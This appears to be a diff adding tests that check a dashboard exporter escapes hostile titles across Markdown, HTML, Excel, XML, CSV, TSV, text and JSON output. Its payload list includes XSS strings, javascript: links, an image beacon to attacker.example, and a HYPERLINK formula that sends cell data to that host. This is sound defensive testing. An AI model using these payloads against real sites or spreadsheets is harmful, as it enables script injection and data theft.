@@ -280,6 +280,84 @@ describe('hostile titles through every format', () => {
   });
 });
 
+describe('titles that try to become markup or formulas', () => {
+  // Each title stands for every text field of the files: site, subtitle, ad unit and its site.
+  const TITLES = [
+    '![x](http://attacker.example/p.png)',
+    '<img src=x onerror="alert(1)">',
+    '<script>alert(1)</script>',
+    '[open](javascript:alert(1)) <http://attacker.example>',
+    '=HYPERLINK("http://attacker.example/?"&A1,"open")',
+    '\uFEFF @SUM(1+1)',
+    '\t-2+3',
+    '**bold** _em_ `code` # ~~gone~~ {x} \\',
+    '&lt;b&gt; &amp; an entity',
+    'line one\r\nline two | three',
+  ];
+  const FORMULA = /^[\s\uFEFF]*[=+@-]/;
+  const fromHtml = (cell: string) =>
+    cell.replace(/&lt;/g, '<').replace(/&gt;/g, '>').replace(/&quot;/g, '"').replace(/&#39;/g, "'").replace(/&amp;/g, '&');
+  const flat = (title: string) => title.replace(/[\r\n]+/g, ' ');
+  const guarded = (title: string) => (FORMULA.test(title) ? "'" + title : title);
+
+  /** The cells of one Markdown table line: "|" splits unless escaped; escapes are kept. */
+  function markdownCells(line: string): string[] {
+    const cells: string[] = [];
+    let cell = '';
+    for (let i = 0; i < line.length; i++) {
+      if (line[i] === '\\') cell += line[i] + line[++i];
+      else if (line[i] === '|') (cells.push(cell.slice(1, -1)), (cell = ''));
+      else cell += line[i];
+    }
+    // The text before the first bar and after the last is no cell.
+    return cells.slice(1);
+  }
+
+  test.each(TITLES)('%j', (title) => {
+    const state = fixture([title, title, title, title]);
+    state.sites = state.sites.map((entry) => ({ ...entry, subtitle: title }));
+    const rows = buildExportRows(state);
+    const files = everyFormat(state);
+
+    // Markdown: nothing but escaped punctuation and entities; read back, the cell is the title.
+    const mdRows = files['dashboard.md'].split('\n').slice(6, -1).map(markdownCells);
+    expect(mdRows).toHaveLength(rows.length);
+    for (const cells of mdRows.slice(1, 5)) {
+      expect(cells).toHaveLength(9);
+      for (const cell of cells.slice(2, 4)) {
+        expect(cell.replace(/\\./g, '').replace(/&(amp|lt|gt);/g, '')).not.toMatch(/[\\`*_{}[\]()#+\-.!|~<>&]/);
+        expect(fromHtml(cell.replace(/\\(.)/g, '$1'))).toBe(flat(title));
+      }
+    }
+
+    // HTML report and Excel table: no tag of the title's own; the Excel text cells are guarded.
+    for (const name of ['dashboard.html', 'dashboard.xls']) {
+      const cells = [...files[name].matchAll(/<td>([\s\S]*?)<\/td>/g)].map((match) => match[1]);
+      expect(cells.every((cell) => !/[<>]/.test(cell))).toBe(true);
+      const titleCells = cells.filter((_, index) => index % 9 === 2).slice(1).map(fromHtml);
+      expect(titleCells).toEqual(rows.slice(1).map((row) => (name === 'dashboard.xls' ? guarded(row.title) : row.title)));
+    }
+    const xlsCells = [...files['dashboard.xls'].matchAll(/<td>([\s\S]*?)<\/td>/g)].map((match) => fromHtml(match[1]));
+    expect(xlsCells.filter((cell, index) => index % 9 < 4 && FORMULA.test(cell))).toEqual([]);
+    expect(xlsCells).toContain('-12.50');
+
+    // XML: the title comes back from its element unchanged.
+    const xmlTitles = [...files['dashboard.xml'].matchAll(/<title>([^<]*)<\/title>/g)].map((match) => fromHtml(match[1]));
+    expect(xmlTitles.slice(1)).toEqual(rows.slice(1).map((row) => row.title));
+
+    // CSV and TSV: every text cell that could start a formula starts with the apostrophe.
+    const csv = Papa.parse<string[]>(files['dashboard.csv']).data.slice(1);
+    expect(csv.map((cells) => cells[2]).slice(1)).toEqual(rows.slice(1).map((row) => guarded(row.title)));
+    const tsv = files['dashboard.tsv'].split('\n').slice(1).map((line) => line.split('\t'));
+    for (const cells of [...csv, ...tsv]) expect(cells.slice(0, 4).filter((cell) => FORMULA.test(cell))).toEqual([]);
+    expect(tsv.every((cells) => cells.length === 9)).toBe(true);
+
+    // Text and JSON carry the title as it is (one line in the text report).
+    expect(files['dashboard.txt']).toContain('[site] ' + flat(title) + ' - ');
+    expect(JSON.parse(files['dashboard.json']).rows[1].title).toBe(title);
+  });
+});
+
 describe('file names and titles', () => {
   test.each([
     ['csv', 'today', 'quelta-report-today-2026-12-17.csv'],
